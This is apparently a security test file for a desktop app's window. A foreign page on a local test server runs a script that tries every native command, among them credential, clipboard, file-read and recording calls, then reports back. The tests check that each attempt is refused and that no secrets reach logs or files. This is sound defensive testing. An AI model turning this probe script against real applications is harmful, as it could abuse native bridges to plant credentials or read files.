// Inside the real program's window: pages of a foreign origin (served on 127.0.0.1) reach none of
// the native commands, however they get in (the window's own navigation, the driver's, a frame, a
// sandboxed frame, window.open); and after a login, a saved login and a recording, neither the
// password nor the token is in any log line or file of the program's folders.

import { execFileSync } from 'node:child_process';
import { randomBytes } from 'node:crypto';
import { readdirSync, readFileSync, statSync } from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { By, error as driverError } from 'selenium-webdriver';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { startMock, type MockServer } from '../mock';
import { appOrigin, programOutput, startWindow, type WindowApp } from '../window/harness';

// Every command a page of the program may be granted, the overlays' two included.
const commands = [
  'audio_list_inputs', 'audio_start_monitor', 'audio_stop_monitor', 'recording_start', 'recording_pause',
  'recording_resume', 'recording_stop', 'recording_status', 'uploads_pending', 'uploads_retry',
  'uploads_discard', 'clip_record_start', 'clip_record_stop', 'read_file_bytes', 'capture_region',
  'window_set_always_on_top', 'clipboard_write_text', 'credential_get', 'credential_set', 'credential_delete',
  'capture_overlay_ready', 'capture_overlay_finish',
];

const foreignPassword = 'foreign-password-' + randomBytes(4).toString('hex');
const foreignClip = 'foreign-clipboard-' + randomBytes(4).toString('hex');

// The calls a foreign page makes, with arguments that would leave a trace had any of them run.
const attackScript = (encounter: string, server: string) => `
const commands = ${JSON.stringify(commands)};
const args = {
  credential_set: { username: 'foreign', password: ${JSON.stringify(foreignPassword)} },
  clipboard_write_text: { text: ${JSON.stringify(foreignClip)} },
  window_set_always_on_top: { on: true },
  read_file_bytes: { path: 'uploads.json' },
  recording_start: { encounter_id: ${JSON.stringify(encounter)}, device_id: null,
                     server_url: ${JSON.stringify(server)}, token: 'foreign-token' },
  audio_start_monitor: { device_id: null },
};
async function attack() {
  const results = [];
  for (const command of commands) {
    const body = JSON.stringify(args[command] || {});
    for (const mode of ['cors', 'no-cors']) {
      try {
        const r = await fetch('ipc://localhost/' + command, mode === 'cors'
          ? { method: 'POST', headers: { 'Content-Type': 'application/json' }, body }
          : { method: 'POST', mode: 'no-cors', body });
        results.push({ command, mode, status: r.status, type: r.type, body: r.type === 'opaque' ? '' : await r.text() });
      } catch (e) {
        results.push({ command, mode, error: String(e) });
      }
    }
    if (window.__QUORVEL__) {
      try {
        await window.__QUORVEL__.invoke(command, args[command] || {});
        results.push({ command, mode: 'bridge', status: 200 });
      } catch (e) {
        results.push({ command, mode: 'bridge', error: String(e && e.message || e) });
      }
    }
  }
  return { where: location.href, origin: location.origin, top: window === window.top,
           bridge: !!window.__QUORVEL__, results };
}
`;

interface Report {
  where: string;
  origin: string;
  top: boolean;
  bridge: boolean;
  results: Array<{ command: string; mode: string; status?: number; type?: string; body?: string; error?: string }>;
}

/** The foreign site: its page attacks and posts what it got back to /report. */
async function startForeign(encounter: string, server: string) {
  const reports: Report[] = [];
  const served: string[] = [];
  const page = `<!doctype html><meta charset="utf-8"><title>foreign</title><script>${attackScript(encounter, server)}
attack().then((report) => fetch('/report', { method: 'POST', body: JSON.stringify(report) }));
</script>`;
  const site = http.createServer((req, res) => {
    served.push(`${req.method} ${req.url}`);
    if (req.method === 'POST' && req.url === '/report') {
      let text = '';
      req.on('data', (c) => (text += c));
      req.on('end', () => {
        reports.push(JSON.parse(text));
        res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
      });
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(page);
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
  const url = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;
  return { url, reports, served, close: () => new Promise<void>((r) => site.close(() => r())) };
}

/** Nothing ran: every call failed or was refused, none answered as done. */
function expectAllRefused(report: Report) {
  expect(report.results.length).toBeGreaterThanOrEqual(commands.length * 2);
  const answered = report.results.filter(
    (r) => r.status !== undefined && r.status >= 200 && r.status < 300 && r.type !== 'opaque',
  );
  expect(answered, `${report.where}: commands answered`).toEqual([]);
  for (const r of report.results.filter((x) => x.status === 400 && x.body)) {
    expect(r.body).toContain(`Command ${r.command} not allowed by ACL`);
  }
}

/** The top-level windows the window manager manages. */
function managedWindows(): string {
  return execFileSync('xprop', ['-root', '_NET_CLIENT_LIST'], { encoding: 'utf8' }).trim();
}

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));

describe('a foreign origin in the program window', () => {
  let mock: MockServer;
  let foreign: Awaited<ReturnType<typeof startForeign>>;
  let app: WindowApp;
  let encounter: string;

  beforeAll(async () => {
    mock = await startMock();
    const token = await mock.login();
    const created = await fetch(`${mock.url}/api/v1/sessions`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${token}` },
    });
    encounter = ((await created.json()) as { id: string }).id;
    foreign = await startForeign(encounter, mock.url);
    app = await startWindow({ storage: { 'qv.server_url': mock.url } });
    await app.open('/');
    await app.waitFor(() => location.protocol === 'quorvel:' && document.readyState === 'complete');
  });
  afterAll(async () => {
    await app?.stop();
    await foreign?.close();
    await mock?.close();
  });
  afterEach(async () => {
    // Back on the program's own page for the next way in.
    await app.open('/');
    await app.waitFor(() => location.origin === 'quorvel://localhost');
  });

  it("the page's own navigation to it is refused", async () => {
    const before = foreign.served.length;
    await app.run((url: string) => void (location.href = url + '/nav.html'), foreign.url);
    await sleep(2000);
    expect(await app.run(() => location.origin)).toBe(appOrigin);
    expect(foreign.served.slice(before)).toEqual([]);
  });

  it('a frame of it is not loaded, and could call nothing', async () => {
    const before = foreign.reports.length;
    await app.run((url: string) => {
      const frame = document.createElement('iframe');
      frame.src = url + '/frame.html';
      document.body.append(frame);
    }, foreign.url);
    await sleep(3000);
    console.log(`frame: ${foreign.reports.length - before} reports`);
    for (const report of foreign.reports.slice(before)) expectAllRefused(report);
  });

  it('a sandboxed frame (an opaque origin) calls nothing', async () => {
    // The page's policy keeps scripts out of such a frame; the driver runs one in it all the same.
    await app.run(() => {
      const frame = document.createElement('iframe');
      frame.id = 'sandboxed';
      frame.setAttribute('sandbox', 'allow-scripts');
      frame.srcdoc = '<p>sandboxed</p>';
      document.body.append(frame);
    });
    // The policy keeps the frame's own document out, and the empty one it shows instead can be
    // replaced under the driver on a loaded machine: the script is run again in the frame then.
    let report: Report | null = null;
    for (let attempt = 1; !report; attempt++) {
      await sleep(500);
      await app.driver.switchTo().frame(await app.driver.findElement(By.id('sandboxed')));
      try {
        report = (await app.driver.executeAsyncScript(
          `${attackScript(encounter, mock.url)}\nattack().then(arguments[arguments.length - 1]);`,
        )) as Report;
      } catch (error) {
        if (!(error instanceof driverError.NoSuchWindowError) || attempt === 5) throw error;
      } finally {
        await app.driver.switchTo().defaultContent();
      }
    }
    console.log(`sandboxed frame at ${report.where}, origin ${report.origin}: ${report.results.length} calls`);
    expect(report.origin).toBe('null');
    expect(report.top).toBe(false);
    expectAllRefused(report);
  });

  it('window.open opens no window, foreign or own', async () => {
    const before = foreign.served.length;
    const windowsBefore = managedWindows();
    const opened = await app.run((url: string) => [window.open(url + '/popup.html') === null, window.open('/') === null], foreign.url);
    await sleep(2000);
    expect(opened).toEqual([true, true]);
    expect(foreign.served.slice(before)).toEqual([]);
    expect(managedWindows()).toEqual(windowsBefore);
  });

  it('left no trace: no saved login, clipboard, keep-above, recording or monitor', async () => {
    expect(await app.invoke('credential_get')).toBeNull();
    expect(await app.invoke('recording_status')).toBeNull();
    let clip = '';
    try {
      clip = execFileSync('xclip', ['-o', '-selection', 'clipboard'], { encoding: 'utf8', timeout: 3000 });
    } catch {
      clip = ''; // nothing on the clipboard
    }
    expect(clip).not.toContain(foreignClip);
    const window = execFileSync('xdotool', ['search', '--onlyvisible', '--pid', String(app.pid), '--name', '.*'], {
      encoding: 'utf8',
    }).trim().split('\n')[0];
    expect(execFileSync('xprop', ['-id', window, '_NET_WM_STATE'], { encoding: 'utf8' })).not.toContain('ABOVE');
    const data = path.join(app.home, 'data/dev.vantrel.quorvel/recordings');
    expect(readdirSync(data)).toEqual([]);
    expect(programOutput(app)).not.toContain(foreignPassword);
  });

  it("the driver's own navigation to it leaves its page without the commands", async () => {
    const before = foreign.reports.length;
    await app.driver.manage().setTimeouts({ pageLoad: 8000 });
    await Promise.race([app.driver.get(foreign.url + '/driven.html').catch(() => {}), sleep(10_000)]);
    for (let i = 0; i < 80 && foreign.reports.length === before; i++) await sleep(100);
    for (const report of foreign.reports.slice(before)) expectAllRefused(report);
    // Either the window stayed on its own page, or the foreign page it shows was refused above.
    const where = await app.driver.getCurrentUrl();
    console.log(`driver navigation: window at ${where}, ${foreign.reports.length - before} reports`);
    if (!where.startsWith(appOrigin)) expect(foreign.reports.length).toBeGreaterThan(before);
  });
});

/** Every file below `dir` (links not followed). */
function filesUnder(dir: string): string[] {
  const out: string[] = [];
  let entries: string[] = [];
  try {
    entries = readdirSync(dir);
  } catch {
    return out;
  }
  for (const name of entries) {
    const file = path.join(dir, name);
    const info = statSync(file, { throwIfNoEntry: false });
    if (info?.isDirectory()) out.push(...filesUnder(file));
    else if (info?.isFile()) out.push(file);
  }
  return out;
}

describe('secrets after a login, a saved login and a recording', () => {
  it('are in no log line and no file of the data, config and cache folders', async () => {
    const mock = await startMock();
    const username = 'dr-' + randomBytes(3).toString('hex');
    const password = 'pw-' + randomBytes(8).toString('hex');
    await mock.post('/users', { username, password, display_name: '보안 검사' });
    const app = await startWindow({ storage: { 'qv.server_url': mock.url } });
    try {
      // Straight to the login page: the guard's move there from "/" could unload the page under a script.
      await app.open('/login');
      await app.waitFor(() => document.querySelector('#login-id') && !!(window as { __QUORVEL__?: unknown }).__QUORVEL__);
      // As the login page does: the server's login, the token kept, the login saved.
      const login = (await app.run(
        async (server: string, u: string, p: string) => {
          const r = await fetch(`${server}/api/v1/auth/login`, {
            method: 'POST',
            headers: { 'Content-Type': 'application/json' },
            body: JSON.stringify({ username: u, password: p, device_name: 'test' }),
          });
          const body = await r.json();
          localStorage.setItem('qv.token', body.token);
          localStorage.setItem('qv.user', JSON.stringify(body.user));
          const sessions = await fetch(`${server}/api/v1/sessions`, {
            method: 'POST',
            headers: { Authorization: `Bearer ${body.token}` },
          });
          return { token: body.token as string, encounter: (await sessions.json()).id as string };
        },
        mock.url,
        username,
        password,
      )) as { token: string; encounter: string };
      expect(login.token).toMatch(/^[0-9a-f]{32}$/);
      await app.invoke('credential_set', { username, password });
      expect(await app.invoke('credential_get')).toEqual({ username, password });
      // A recording, streamed live and uploaded with the token.
      await app.invoke('recording_start', {
        encounter_id: login.encounter, device_id: null, server_url: mock.url, token: login.token,
      });
      await sleep(3000);
      await app.invoke('recording_stop');
      await app.waitFor(
        () => (window as unknown as { __QUORVEL__: { invoke(c: string): Promise<unknown[]> } }).__QUORVEL__
          .invoke('uploads_pending').then((p) => p.length === 0),
        30_000,
      );
      const uploads = (await mock.requests()).filter((r) => r.path.endsWith('/recordings'));
      expect(uploads.map((r) => r.status)).toContain(201);
      const sockets = await mock.sockets();
      expect(sockets.some((s) => s.authed)).toBe(true);

      // The program ends first, so that everything it writes is on disk.
      await app.end();
      const log = programOutput(app);
      expect(log).not.toContain(password);
      expect(log).not.toContain(login.token);
      const files = ['data', 'config', 'cache', 'state'].flatMap((d) => filesUnder(path.join(app.home, d)));
      expect(files.length).toBeGreaterThan(0);
      console.log(`secrets: ${files.length} files checked`);
      const holding = (secret: string) =>
        files.filter((f) => {
          // WebKit's storage keeps texts in UTF-16.
          const bytes = readFileSync(f);
          return bytes.includes(Buffer.from(secret, 'utf8')) || bytes.includes(Buffer.from(secret, 'utf16le'));
        });
      expect(holding(password)).toEqual([]);
      // The page keeps its login in its local storage ("qv.token"), which is the one place the
      // token may be; no other file holds it.
      console.log(`token held by: ${holding(login.token).join(', ')}`);
      expect(holding(login.token).filter((f) => !f.includes(`${path.sep}localstorage${path.sep}`))).toEqual([]);
    } finally {
      await app.stop();
      await mock.close();
    }
  });
});
